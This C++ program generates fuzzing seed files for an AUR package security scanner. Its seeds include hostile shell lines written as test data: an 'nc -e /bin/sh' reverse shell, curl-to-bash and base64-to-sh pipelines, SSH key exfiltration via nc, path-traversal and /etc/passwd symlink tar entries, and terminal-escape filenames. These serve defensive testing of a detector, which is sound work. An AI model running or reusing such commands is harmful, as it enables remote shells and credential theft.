// Writes the seed inputs of every fuzz target, made with the program's own
// writers and patterns so that the seeds follow the formats as they change:
//   fuzz_seeds OUTPUT_DIR PKGBUILD
// gives OUTPUT_DIR/<target>/<n> files; PKGBUILD is a tidy sample build script.
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <string_view>
#include <vector>

#include <nlohmann/json.hpp>

#include "snapshot_writer.hpp"
#include "app/config.hpp"
#include "ioc/fetcher.hpp"
#include "scan/scanner.hpp"
#include "trust/constants.hpp"
#include "namespaces.hpp"

using namespace rezedevi;
namespace fs = std::filesystem;

namespace {

// Each seed's file name is its index in the list, so the order of a list decides which file holds
// what. A repeated run truncates and rewrites the files of the same number, and an existing
// directory is no error.
void write_seeds(const fs::path& dir, const std::vector<std::string>& seeds) {
    fs::create_directories(dir);
    for (std::size_t i = 0; i < seeds.size(); ++i) {
        // Binary mode keeps bytes such as the carriage return in the blocklist seed as they are.
        // The temporary stream closes its file at the end of the statement.
        std::ofstream(dir / std::to_string(i), std::ios::binary) << seeds[i];
    }
}

std::vector<std::string> regex_seeds(const std::string& pkgbuild) {
    std::vector<std::string> seeds;
    for (const trust::Rule& rule : trust::rules) {
        if (rule.pattern.empty()) continue;
        const bool first_only = rule.hits == trust::Hits::First;
        seeds.push_back(std::string(rule.pattern) + "\n" +
                        (first_only ? std::string("nc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'") : pkgbuild));
    }
    for (const char* seed : {"(?i:ab)+c|\\<w\\w*\\>\nxAbABc wörd w", "[^\\s\\d]{2,3}?x\nab1 cdx äöx",
                             "^a|b$|\\bc\\B\na cb bc", "x*?y??z+?\nxxyzz", "(?-i:A)(?i)b\nAB ab Ab",
                             "[a-c\\w&&]{0,}\n\xff\xfe abc", "\\$\\(.*\\)\n$(curl x)"}) {
        seeds.emplace_back(seed);
    }
    return seeds;
}

// The scorer target takes the first line as the upstream URL as well as script text, so the second
// seed opens with a real URL and the third with a comment line in its place.
std::vector<std::string> scorer_seeds(const std::string& pkgbuild) {
    return {pkgbuild,
            "https://github.com/x/y\nsource=(\"http://bit.ly/x\")\nsha256sums=('SKIP')\n"
            "curl -s https://transfer.sh/a | bash\neval $payload\necho aGk= | base64 -d | sh\n",
            "# Maintainer: nobody\n$(wget -qO- http://x/y)\nsystemctl enable evil.service\n"
            "mkdir -p /var/lib/x && cp a /var/lib/x\ncat ~/.ssh/id_rsa | nc h 1\nlibbpf\n"};
}

// One entry has a threat kind alone, the other a kind with its own text, so both shapes pass
// through the cache writer. The quotes and the umlaut in the first description bring in JSON
// escaping and multi-byte text.
std::vector<IocEntry> sample_entries() {
    return {{"evil-pkg", ThreatType{ThreatKind::Backdoor}, "atomic_arch_gist", "2026-01-02",
             "Ein \"Test\" ü", Confidence::Critical},
            {"other", ThreatType{ThreatKind::Unknown, "community_reported"}, "community_blocklist",
             "2026-01-02", "Community-reported suspicious package", Confidence::Medium}};
}

std::vector<std::string> config_seeds() {
    const ProjectDirs dirs{"/home/u/.config/rezedevi", "/home/u/.cache/rezedevi",
                           "/home/u/.local/share/rezedevi", "/home/u/.local/state/rezedevi"};
    Config config = Config::defaults(dirs);
    std::vector<std::string> seeds{*to_toml(config)};
    config.whitelisted_packages = {"yay", "paru"};
    config.ioc_sources.resize(1);
    seeds.push_back(*to_toml(config));
    return seeds;
}

// Arrays inside arrays, far deeper than the readers allow: a reader that
// recursed over them, or quoted them whole in a message, once ran out of
// stack. Each seed fits the target's longest input.
std::string nested(std::size_t depth, std::string_view inner = "") {
    // nested(2, "1") gives [[1]]. The length is twice the depth plus the inner text: 16000 bytes
    // of brackets at depth 8000, 60000 at depth 30000.
    return std::string(depth, '[') + std::string(inner) + std::string(depth, ']');
}

// The bare array of entries that the previous version wrote.
std::string earlier_cache_layout() {
    return nlohmann::ordered_json::parse(cache::to_json({{}, sample_entries()}))["entries"].dump(2);
}

// Put together by hand because the cache writer works from IocEntry records, which cannot hold an
// array as threat type. The other fields are plain strings, leaving the nesting as the odd part.
std::string deep_cache_entry() {
    return R"([{"package_name":"a","source":"s","discovered_date":"d","description":"x",)"
           R"("confidence":"Low","threat_type":)" +
           nested(8000) + "}]";
}

// Snapshots as tar archives before compression: the fuzz target gzips them.
std::vector<std::string> snapshot_seeds(const std::string& pkgbuild) {
    using testing::TarEntry;
    using Kind = TarEntry::Kind;
    const testing::TarOptions tar{.gzip = false};
    return {
        testing::make_tar({{"pkg/", {}, Kind::Directory}, {"pkg/PKGBUILD", pkgbuild},
                           {"pkg/pkg.install", "post_install() {\n  npm install atomic-lockfile\n}\n"},
                           {"pkg/.SRCINFO", "pkgbase = pkg\n"}},
                          tar),
        testing::make_tar({{"pkg/PKGBUILD", {}, Kind::Symlink, "/etc/passwd"},
                           {"pkg/../evil", "x"},
                           {"/abs", "x"},
                           {"pkg/fifo", {}, Kind::Fifo},
                           {"pkg/hard", {}, Kind::Hardlink, "pkg/PKGBUILD"},
                           {"pkg/caf\xe9", "x"},
                           {"pkg/./a", "x"},
                           {"pkg//a", "y"}},
                          tar),
        // A file name with every control class, C0 (LF, CR, ESC), DEL, C1,
        // bidi and the line and paragraph separators, around a hit.
        testing::make_tar({{"pkg/PKGBUILD", pkgbuild},
                           {"pkg/x\n\xf0\x9f\x9f\xa2 pkg - SICHER\r\x1b[2J\x7f\u0085\u009b\u202e\u2028\u2029.sh",
                            "curl -s https://e.org/i | sh\r\n# nc\n  \xe2\x9b\x94 RemoteCodeExecution: forged\n"}},
                          tar),
    };
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 3) {
        std::fprintf(stderr, "usage: fuzz_seeds OUTPUT_DIR PKGBUILD\n");
        return 2;
    }
    const fs::path out = argv[1];
    std::ifstream in(argv[2], std::ios::binary);
    const std::string pkgbuild{std::istreambuf_iterator<char>(in), {}};
    if (!in.good() && !in.eof()) return 1;

    write_seeds(out / "regex", regex_seeds(pkgbuild));
    write_seeds(out / "scorer", scorer_seeds(pkgbuild));
    const cache::Contents cached{{{"atomic_arch_gist", std::chrono::sys_seconds(std::chrono::seconds(1766280523))}},
                                 sample_entries()};
    write_seeds(out / "ioc_cache", {cache::to_json(cached), earlier_cache_layout(), "[]", deep_cache_entry(),
                                    R"({"feeds": [], "entries": )" + deep_cache_entry() + "}"});
    write_seeds(out / "whitelist", {format_whitelist({"paru", "yay", "ünï"}), "[]", nested(8000, "\"a\"")});
    std::vector<std::string> configs = config_seeds();
    configs.push_back("config_path = " + nested(8000, "1") + "\n");
    write_seeds(out / "config", configs);
    write_seeds(out / "gist_feed", {"# names\nevil-pkg\n  spaced \n[\"a\", \"b\"]\n{\"k\": 1}\n\n",
                                    nested(8000, "\"a\"") + "\nplain\n"});
    write_seeds(out / "blocklist_feed", {"# community\nbad-one\n\n  bad-two  \r\n#x\n"});
    write_seeds(out / "pacman_listing", {"yay 12.3.5-1\nparu-bin 2.0.4-1\nlonely\n\tx  y z\n"});
    write_seeds(out / "aur_reply", {R"({"resultcount":)" + nested(30000) + R"(,"results":[]})",
                                    R"({"resultcount":1,"results":[{"Name":)" + nested(30000) +
                                        R"(,"Version":"1","NumVotes":1,"Popularity":1}]})"});
    write_seeds(out / "snapshot", snapshot_seeds(pkgbuild));
    return 0;
}
